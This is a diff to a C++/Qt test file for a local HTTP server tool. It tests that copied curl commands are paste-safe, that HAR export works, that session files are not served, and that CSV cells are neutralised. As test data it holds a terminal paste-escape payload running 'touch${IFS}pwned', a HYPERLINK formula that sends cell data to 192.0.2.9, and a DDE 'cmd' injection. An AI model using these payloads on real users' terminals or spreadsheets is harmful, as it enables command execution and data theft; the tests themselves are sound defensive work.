@@ -33,7 +33,11 @@
 #include <QPlainTextEdit>
 #include <QProcess>
 #include <QScrollBar>
+#include <QScopeGuard>
 #include <QSignalSpy>
+#include <QStandardPaths>
+#include <QTemporaryDir>
+#include <QLayout>
 #include <QTest>
 #include <QTimer>
 #include <QToolButton>
@@ -65,6 +69,27 @@ using Client = std::function<std::string(uint16_t port)>;
 Client Send(const std::string& request)
 {
     return [request](uint16_t port) { return dorvel::test::Exchange(port, request); };
+}
+
+// Sends the request to the server at another loopback address than
+// 127.0.0.1; returns what came back.
+Client SendTo(const char* address, const std::string& request)
+{
+    return [address, request](uint16_t port) {
+        const int fd = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
+        sockaddr_in to {};
+        to.sin_family = AF_INET;
+        to.sin_port = htons(port);
+        ::inet_pton(AF_INET, address, &to.sin_addr);
+        if (::connect(fd, reinterpret_cast<sockaddr*>(&to), sizeof to) != 0) {
+            ::close(fd);
+            return std::string("(no connection)");
+        }
+        dorvel::test::SendAll(fd, request);
+        std::string reply = dorvel::test::RecvAll(fd);
+        ::close(fd);
+        return reply;
+    };
 }
 
 // Connects and closes without sending a byte.
@@ -140,11 +165,12 @@ private:
     std::future<std::string> caught_;
 };
 
-// Runs a command in /bin/sh; returns its exit status.
-int RunShell(const QString& command)
+// Runs a command in /bin/sh (bash for one that needs its $'...' words);
+// returns its exit status.
+int RunShell(const QString& command, bool bash = false)
 {
     QProcess shell;
-    shell.start(QStringLiteral("/bin/sh"), { QStringLiteral("-c"), command });
+    shell.start(bash ? QStringLiteral("/bin/bash") : QStringLiteral("/bin/sh"), { QStringLiteral("-c"), command });
     if (!shell.waitForFinished(30000))
         return -1;
     return shell.exitStatus() == QProcess::NormalExit ? shell.exitCode() : -1;
@@ -172,6 +198,13 @@ THitRow RowWithRequest(const std::string& request, const std::string& path = "a.
     row.Time = QStringLiteral("2026/12/15 12:00:00");
     row.Hit = ClientHit(5, "client", path, "", "", "", 1765800000000, request);
     return row;
+}
+
+// A control character a terminal may act on when it is pasted: C0 (TAB,
+// CR and LF included), DEL or C1.
+bool HoldsControl(const QString& text)
+{
+    return std::any_of(text.begin(), text.end(), [](QChar c) { return c < u' ' || (c >= u'\x7f' && c <= u'\x9f'); });
 }
 
 // Receives what QDesktopServices::openUrl is asked to open.
@@ -225,8 +258,12 @@ private slots:
     void CurlCommandSaysWhatDiffers_data();
     void CurlCommandSaysWhatDiffers();
     void CurlCommandReplaysALiveHit();
+    void CurlCommandOnTheClipboardIsSafeToPaste();
     void SavedHarMatchesTheFormatAndLoadsBack();
+    void HarSaysWhereEachClientConnectedAndWhatItsFormHeld();
+    void ASessionSavedInTheServedFolderIsNeverServed();
     void SavedCsvReadsBackWithPythonsCsv();
+    void CsvCellsNeverStartAFormula();
     void SavingALargeSessionKeepsServing();
 
 private:
@@ -701,6 +738,16 @@ void HitListToolsTests::CurlCommandSendsTheSameBytes_data()
     QTest::newRow("PATCH with JSON")
         << QByteArray("PATCH /item HTTP/1.1\r\nHost: h\r\nContent-Type: application/json\r\nContent-Length: 13\r\n\r\n"
                       "{\"a\": \"\xc3\xa9\\n\"}");
+    // One request, never six: curl's globbing is off.
+    QTest::newRow("brackets and braces in the target") << QByteArray("GET /p[1-3].htm?x={a,b} HTTP/1.0\r\nHost: h\r\n\r\n");
+    QTest::newRow("terminal escapes in the target")
+        << QByteArray("GET /\x1b]0;TITLE\x07\x1b[2J\x1b[201~\x15touch${IFS}pwned\r HTTP/1.0\r\nHost: h\r\n\r\n");
+    QTest::newRow("terminal escapes in a header") << QByteArray("GET /a.htm HTTP/1.0\r\nHost: h\r\nX-E: \x1b[1A\x1b[2K\x7f\r\n\r\n");
+    QTest::newRow("TAB in a header value") << QByteArray("GET /a.htm HTTP/1.0\r\nHost: h\r\nX-T: a\tb\t\r\n\r\n");
+    QTest::newRow("C1 control and Latin-1 in headers")
+        << QByteArray("GET /a.htm HTTP/1.0\r\nHost: h\r\nX-C: \xc2\x9b" "31m\r\nX-L: caf\xe9\r\n\r\n");
+    QTest::newRow("control byte in the method") << QByteArray("G\x01T /a.htm HTTP/1.0\r\nHost: h\r\n\r\n");
+    QTest::newRow("target that is not UTF-8") << QByteArray("GET /caf\xe9.htm HTTP/1.0\r\nHost: h\r\n\r\n");
 }
 
 void HitListToolsTests::CurlCommandSendsTheSameBytes()
@@ -711,10 +758,14 @@ void HitListToolsTests::CurlCommandSendsTheSameBytes()
     const TCurlCommand curl = CurlCommandFor(row, catcher.Port());
     QVERIFY2(curl.Differences.isEmpty(), qPrintable(curl.Differences.join(u'\n')));
     QVERIFY(!curl.Command.isEmpty());
+    // Safe to paste: no control character reaches the clipboard.
+    QVERIFY2(!HoldsControl(curl.Command), qPrintable(curl.Command));
+    QCOMPARE(curl.NeedsAnsiC, curl.Command.contains(QStringLiteral("$'")));
     // Run where a stray word would leave a file behind.
     TempFolder scratch;
     QCOMPARE(RunShell(QStringLiteral("cd ") + ShellQuote(scratch.Path()) + QStringLiteral(" && ") + curl.Command
-                      + QStringLiteral(" -s -o /dev/null --max-time 20")),
+                          + QStringLiteral(" -s -o /dev/null --max-time 20"),
+                      curl.NeedsAnsiC),
              0);
     QCOMPARE(QByteArray::fromStdString(catcher.Caught()), request);
     QVERIFY(!std::filesystem::exists(scratch.Path() + "/pwned"));
@@ -761,6 +812,60 @@ void HitListToolsTests::CurlCommandReplaysALiveHit()
                                         dorvel::HitText::Error })
         QCOMPARE(QString::fromStdString(replay.Hit.Text(text)), QString::fromStdString(first.Hit.Text(text)));
     QCOMPARE(replay.Hit.Answer->StatusLine, first.Hit.Answer->StatusLine);
+}
+
+void HitListToolsTests::CurlCommandOnTheClipboardIsSafeToPaste()
+{
+    StartForm();
+    QTableView* view = dorvel::test::Widget<QTableView>(*form_, "ListView1");
+    const auto copyCurl = [&](const std::string& request, QString* why) {
+        form_->Feed().Rows()->Append(RowWithRequest(request));
+        form_->Feed().Rows()->ShowNewRows();
+        view->selectRow(view->model()->rowCount() - 1);
+        QGuiApplication::clipboard()->clear();
+        List()->RowMenu()->CurlCommandOfCurrent(why);
+        List()->RowMenu()->CopyCurlAction()->trigger();
+        return QGuiApplication::clipboard()->text();
+    };
+    // A target that ran a command in bash on paste, a header that erases a
+    // terminal line, and a TAB (completion, when pasted without bracketed
+    // paste).
+    const std::string method = "P\x1bST";
+    const std::string target = "/\x1b[201~\x15touch${IFS}pwned\r\x1b]0;T\x07[1-3]{a,b}";
+    const std::string header = "X-E: \x1b[1A\x1b[2K\ta";
+    QString why;
+    const QString command
+        = copyCurl(method + " " + target + " HTTP/1.0\r\nHost: h\r\n" + header + "\r\nContent-Length: 2\r\n\r\nhi", &why);
+    QVERIFY(!command.isEmpty());
+    QVERIFY2(!HoldsControl(command), qPrintable(command));
+    QVERIFY2(why.contains(QStringLiteral("$'")), qPrintable(why));
+    QVERIFY(command.contains(QStringLiteral("--globoff")));
+
+    // bash gives a stand-in curl exactly the request's bytes as its words.
+    TempFolder scratch;
+    const std::string args = scratch.Path() + "/args";
+    const std::string standIn = scratch.Write("curl", "#!/bin/sh\nfor a; do printf '%s\\0' \"$a\"; done > \"$ARGS\"\n");
+    std::filesystem::permissions(standIn, std::filesystem::perms::owner_all);
+    QCOMPARE(RunShell(QStringLiteral("cd ") + ShellQuote(scratch.Path()) + QStringLiteral(" && ARGS=") + ShellQuote(args)
+                          + QStringLiteral(" PATH=") + ShellQuote(scratch.Path()) + QStringLiteral(":$PATH ") + command,
+                      true),
+             0);
+    QFile file(QString::fromStdString(args));
+    QVERIFY(file.open(QIODevice::ReadOnly));
+    const QList<QByteArray> words = file.readAll().split('\0');
+    const auto after = [&](const char* option) {
+        const qsizetype at = words.indexOf(QByteArray(option));
+        return at >= 0 && at + 1 < words.size() ? words[at + 1] : QByteArray("(missing)");
+    };
+    QCOMPARE(after("-X"), QByteArray::fromStdString(method));
+    QCOMPARE(after("--request-target"), QByteArray::fromStdString(target));
+    QVERIFY(words.contains(QByteArray::fromStdString(header)));
+    QVERIFY(!std::filesystem::exists(scratch.Path() + "/pwned"));
+
+    // A zero byte in the target: no command, and the tooltip says why.
+    const QString refused = copyCurl(std::string("GET /a\0b HTTP/1.0\r\n\r\n", 21), &why);
+    QVERIFY(refused.isEmpty());
+    QVERIFY2(why.contains(QStringLiteral("zero byte")), qPrintable(why));
 }
 
 QString HitListToolsTests::SaveThroughTheMenu(const QString& name)
@@ -882,6 +987,142 @@ void HitListToolsTests::SavedHarMatchesTheFormatAndLoadsBack()
              qPrintable(big.value("comment").toString()));
 }
 
+void HitListToolsTests::HarSaysWhereEachClientConnectedAndWhatItsFormHeld()
+{
+    std::filesystem::copy_file(std::filesystem::path(DORVEL_EXTENSIONS_DIR) / "echo.dll",
+                               std::filesystem::path(folder_->Path()) / "echo.dll");
+    StartForm();
+    dorvel::test::Widget<QAction>(*form_, "ClearLog1")->trigger();
+    const std::string form = "note=it%27s+%C3%A9t%C3%A9&sum=1%2B1&empty=&flag&bad=%zz%4";
+    Run(Send("POST /echo.dll HTTP/1.0\r\nHost: h\r\nContent-Type: application/x-www-form-urlencoded; charset=UTF-8\r\n"
+             "Content-Length: " + std::to_string(form.size()) + "\r\n\r\n" + form));
+    // The same server, reached at another of this machine's addresses.
+    const std::string reply = Run(SendTo("127.0.0.2", "POST /echo.dll HTTP/1.0\r\nHost: h\r\nContent-Type: text/plain\r\n"
+                                                       "Content-Length: 5\r\n\r\na=b&c"));
+    QVERIFY2(reply.starts_with("HTTP/1.0 200"), reply.c_str());
+    QTRY_COMPARE(form_->Feed().Rows()->rowCount(), 2);
+    WaitForAnswers();
+    const QString path = QString::fromStdString(folder_->Path()) + QStringLiteral("/forms.har");
+    QSignalSpy saved(List()->Saver(), &THitsSaver::Saved);
+    QVERIFY(List()->Saver()->SaveShownRows(path));
+    QVERIFY(saved.wait(60000) || saved.size() == 1);
+    QCOMPARE(saved.constFirst().at(1).toString(), QString());
+
+    int status = 0;
+    const QByteArray verdict = RunPython({ DataFile("check_har.py"), DataFile("har-1.2.schema.json"), path }, &status);
+    QVERIFY2(status == 0, verdict.constData());
+    // A replay built from the params alone, as httpsnippet builds one, sends
+    // the fields the text holds.
+    const QByteArray forms = RunPython({ DataFile("check_har_params.py"), path }, &status);
+    QVERIFY2(status == 0, forms.constData());
+    QCOMPARE(QJsonDocument::fromJson(forms).array().size(), 1);
+
+    QFile file(path);
+    QVERIFY(file.open(QIODevice::ReadOnly));
+    const QJsonArray entries = QJsonDocument::fromJson(file.readAll()).object().value("log").toObject().value("entries").toArray();
+    QCOMPARE(entries.size(), 2);
+    const QJsonObject post = entries[0].toObject().value("request").toObject().value("postData").toObject();
+    QCOMPARE(post.value("text").toString(), QString::fromStdString(form));
+    const QJsonArray params = post.value("params").toArray();
+    const QList<QPair<QString, QString>> expected {
+        { "note", QStringLiteral("it's \u00e9t\u00e9") }, { "sum", "1+1" }, { "empty", "" }, { "flag", "" }, { "bad", "%zz%4" },
+    };
+    QCOMPARE(params.size(), expected.size());
+    for (qsizetype n = 0; n < params.size(); ++n) {
+        QCOMPARE(params[n].toObject().value("name").toString(), expected[n].first);
+        QCOMPARE(params[n].toObject().value("value").toString(), expected[n].second);
+    }
+    // Only a form gets params.
+    QVERIFY(!entries[1].toObject().value("request").toObject().value("postData").toObject().contains("params"));
+    // Each entry names the address its client reached, whatever the window shows.
+    QCOMPARE(entries[0].toObject().value("serverIPAddress").toString(), QStringLiteral("127.0.0.1"));
+    QCOMPARE(entries[1].toObject().value("serverIPAddress").toString(), QStringLiteral("127.0.0.2"));
+}
+
+void HitListToolsTests::ASessionSavedInTheServedFolderIsNeverServed()
+{
+    // A home with a documents folder, so that where the chooser starts is
+    // known; the served folder is the test's own.
+    QTemporaryDir home;
+    QVERIFY(home.isValid());
+    QVERIFY(QDir(home.path()).mkpath(QStringLiteral("Documents/sub")));
+    const QByteArray homeBefore = qgetenv("HOME");
+    const QByteArray configBefore = qgetenv("XDG_CONFIG_HOME");
+    qputenv("HOME", home.path().toLocal8Bit());
+    qunsetenv("XDG_CONFIG_HOME");
+    const auto restore = qScopeGuard([&] {
+        qputenv("HOME", homeBefore);
+        if (configBefore.isEmpty())
+            qunsetenv("XDG_CONFIG_HOME");
+        else
+            qputenv("XDG_CONFIG_HOME", configBefore);
+    });
+    const QString documents = QDir(home.path()).filePath(QStringLiteral("Documents"));
+    QCOMPARE(QStandardPaths::writableLocation(QStandardPaths::DocumentsLocation), documents);
+    folder_->Write("page.htm", "<p>page</p>");
+    StartForm();
+    Run(Send("GET /page.htm HTTP/1.0\r\nHost: h\r\nCookie: session=secret\r\n\r\n"));
+    WaitForAnswers();
+
+    const QString served = QDir::currentPath();
+    QVERIFY(served == QString::fromStdString(folder_->Path()));
+    const QString target = served + QStringLiteral("/session.har");
+    struct Seen {
+        QString start;
+        bool startHint = true;
+        bool documentsHint = true;
+        bool servedHint = false;
+        bool typedHint = false;
+    } seen;
+    ModalAnswer<QFileDialog> chooser([&](QFileDialog* dialog) {
+        auto* hint = dialog->findChild<QLabel*>(QStringLiteral("ServedFolderHint"));
+        auto* name = dialog->findChild<QLineEdit*>(QStringLiteral("fileNameEdit"));
+        // A line of the dialog's own layout, not a widget laid over it.
+        if (!hint || !name || dialog->layout()->indexOf(hint) < 0) {
+            dialog->reject();
+            return;
+        }
+        const auto shown = [&] { return hint->isVisibleTo(dialog); };
+        seen.start = dialog->directory().absolutePath();
+        seen.startHint = shown();
+        // A name typed with a path into the served folder, then back.
+        name->setText(served + QStringLiteral("/x.har"));
+        seen.typedHint = shown();
+        name->setText(QStringLiteral("x.har"));
+        dialog->setDirectory(documents + QStringLiteral("/sub"));
+        seen.documentsHint = shown();
+        dialog->setDirectory(served);
+        dialog->selectFile(target);
+        seen.servedHint = shown() && !hint->text().isEmpty();
+        static_cast<QDialog*>(dialog)->accept();
+    });
+    QSignalSpy saved(List()->Saver(), &THitsSaver::Saved);
+    List()->SaveAction()->trigger();
+    QVERIFY(chooser.Seen());
+    QVERIFY(saved.wait(60000) || saved.size() == 1);
+    QCOMPARE(saved.constFirst().at(0).toString(), target);
+    QCOMPARE(saved.constFirst().at(1).toString(), QString());
+    // It starts in the documents folder and says nothing there; it says
+    // the folder is served once the file would go there.
+    QCOMPARE(seen.start, documents);
+    QVERIFY(!seen.startHint);
+    QVERIFY(!seen.documentsHint);
+    QVERIFY(seen.typedHint);
+    QVERIFY(seen.servedHint);
+
+    // The session holds a cookie: neither it nor an alias of it is served,
+    // while the rest of the folder is.
+    QVERIFY(QFile::exists(target));
+    QVERIFY(QFile::link(target, served + QStringLiteral("/alias.htm")));
+    QVERIFY(::link(QFile::encodeName(target).constData(), QFile::encodeName(served + QStringLiteral("/hard.htm")).constData()) == 0);
+    for (const char* path : { "/session.har", "/SESSION.HAR", "/alias.htm", "/hard.htm" }) {
+        const std::string reply = Run(Send(std::string("GET ") + path + " HTTP/1.0\r\nHost: h\r\n\r\n"));
+        QVERIFY2(reply.starts_with("HTTP/1.0 404"), path);
+        QVERIFY2(reply.find("secret") == std::string::npos, path);
+    }
+    QVERIFY(Run(Send("GET /page.htm HTTP/1.0\r\nHost: h\r\n\r\n")).starts_with("HTTP/1.0 200"));
+}
+
 void HitListToolsTests::SavedCsvReadsBackWithPythonsCsv()
 {
     MakeSession();
@@ -899,7 +1140,9 @@ void HitListToolsTests::SavedCsvReadsBackWithPythonsCsv()
     const QJsonArray rows = QJsonDocument::fromJson(printed).array();
     QCOMPARE(rows.size(), shown + 1);
     QCOMPARE(rows[0].toArray().first().toString(), QStringLiteral("Time"));
-    QCOMPARE(rows[0].toArray().size(), 13);
+    // Every column the list has, the method's too.
+    QCOMPARE(rows[0].toArray().size(), 14);
+    QCOMPARE(rows[0].toArray()[13].toString(), QStringLiteral("Method"));
     for (int row = 1; row < rows.size(); ++row) {
         const QJsonArray fields = rows[row].toArray();
         const QAbstractItemModel* view = dorvel::test::Widget<QTableView>(*form_, "ListView1")->model();
@@ -912,6 +1155,73 @@ void HitListToolsTests::SavedCsvReadsBackWithPythonsCsv()
     QCOMPARE(page[11].toString(), QStringLiteral("HTTP/1.0 200 OK"));
     QCOMPARE(page[10].toString(), AcceptedOf(form_->Feed().Rows()->Row(1)).toString(Qt::ISODateWithMs));
     QCOMPARE(rows[3].toArray()[4].toString(), QStringLiteral("q=\"x\"\r\nnext"));
+    for (int row = 1; row < rows.size(); ++row)
+        QCOMPARE(rows[row].toArray()[13].toString(),
+                 dorvel::test::Widget<QTableView>(*form_, "ListView1")->model()->index(row - 1, THitListModel::kMethodColumn).data().toString());
+    QCOMPARE(page[13].toString(), QStringLiteral("GET"));
+}
+
+void HitListToolsTests::CsvCellsNeverStartAFormula()
+{
+    StartForm();
+    dorvel::test::Widget<QAction>(*form_, "ClearLog1")->trigger();
+    struct Case {
+        const char* name;
+        std::string data;
+        QString cell;
+    };
+    const Case cases[] = {
+        { "formula", "=HYPERLINK(\"http://192.0.2.9/?\"&A1,\"docs\")", "'=HYPERLINK(\"http://192.0.2.9/?\"&A1,\"docs\")" },
+        { "plus", "+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0" },
+        { "minus", "-2+3", "'-2+3" },
+        { "at", "@SUM(1+1)", "'@SUM(1+1)" },
+        { "TAB first", "\t=1+1", "'\t=1+1" },
+        { "CR first", "\r=1+1", "'\r=1+1" },
+        { "an equals sign later", "a=1&b=2", "a=1&b=2" },
+        { "a quote first", "'=1", "'=1" },
+        { "zero bytes", std::string("a\0=b\0", 5), QStringLiteral("a\u2400=b\u2400") },
+        { "zero byte first", std::string("\0=1", 3), QStringLiteral("\u2400=1") },
+    };
+    for (const Case& item : cases)
+        form_->Feed().AddHit(ClientHit(1, "client", "a.htm", item.data, "", "", 0, "GET /a.htm HTTP/1.0\r\n\r\n"));
+    // A method a client chose, in the Method column.
+    form_->Feed().AddHit(ClientHit(1, "client", "a.htm", "", "", "", 0, "@SUM(1) /a.htm HTTP/1.0\r\n\r\n"));
+    const int count = static_cast<int>(std::size(cases)) + 1;
+    QTRY_COMPARE(form_->Feed().Rows()->rowCount(), count);
+
+    // The file, and the rows Copy Rows gives, as Python's csv module reads them.
+    const QString path = QString::fromStdString(folder_->Path()) + QStringLiteral("/cells.csv");
+    QSignalSpy saved(List()->Saver(), &THitsSaver::Saved);
+    QVERIFY(List()->Saver()->SaveShownRows(path));
+    QVERIFY(saved.wait(60000) || saved.size() == 1);
+    QFile file(path);
+    QVERIFY(file.open(QIODevice::ReadOnly));
+    QVERIFY(!file.readAll().contains('\0'));
+    dorvel::test::Widget<QTableView>(*form_, "ListView1")->selectAll();
+    List()->RowMenu()->CopyRowsAction()->trigger();
+    const QByteArray copiedText = QGuiApplication::clipboard()->text().toUtf8();
+    QVERIFY(!copiedText.contains('\0'));
+    const QString copied = folder_->Write("copied.tsv", copiedText.toStdString()).c_str();
+    for (const auto& [read, delimiter] : { std::pair { path, QStringLiteral(",") }, std::pair { copied, QStringLiteral("\t") } }) {
+        int status = 0;
+        const QByteArray printed = RunPython({ DataFile("read_csv.py"), read, delimiter }, &status);
+        QVERIFY2(status == 0, printed.constData());
+        const QJsonArray rows = QJsonDocument::fromJson(printed).array();
+        QCOMPARE(rows.size(), count + 1);
+        const int methodColumn = delimiter == u',' ? 13 : THitListModel::kMethodColumn;
+        for (int row = 1; row < rows.size(); ++row) {
+            const QJsonArray fields = rows[row].toArray();
+            if (row <= static_cast<int>(std::size(cases))) {
+                const Case& item = cases[row - 1];
+                QVERIFY2(fields[4].toString() == item.cell, item.name);
+            }
+            for (const QJsonValue field : fields) {
+                const QString cell = field.toString();
+                QVERIFY2(cell.isEmpty() || !QStringLiteral("=+-@\t\r").contains(cell.front()), qPrintable(cell));
+            }
+        }
+        QCOMPARE(rows[count].toArray()[methodColumn].toString(), QStringLiteral("'@SUM(1)"));
+    }
 }
 
 void HitListToolsTests::SavingALargeSessionKeepsServing()
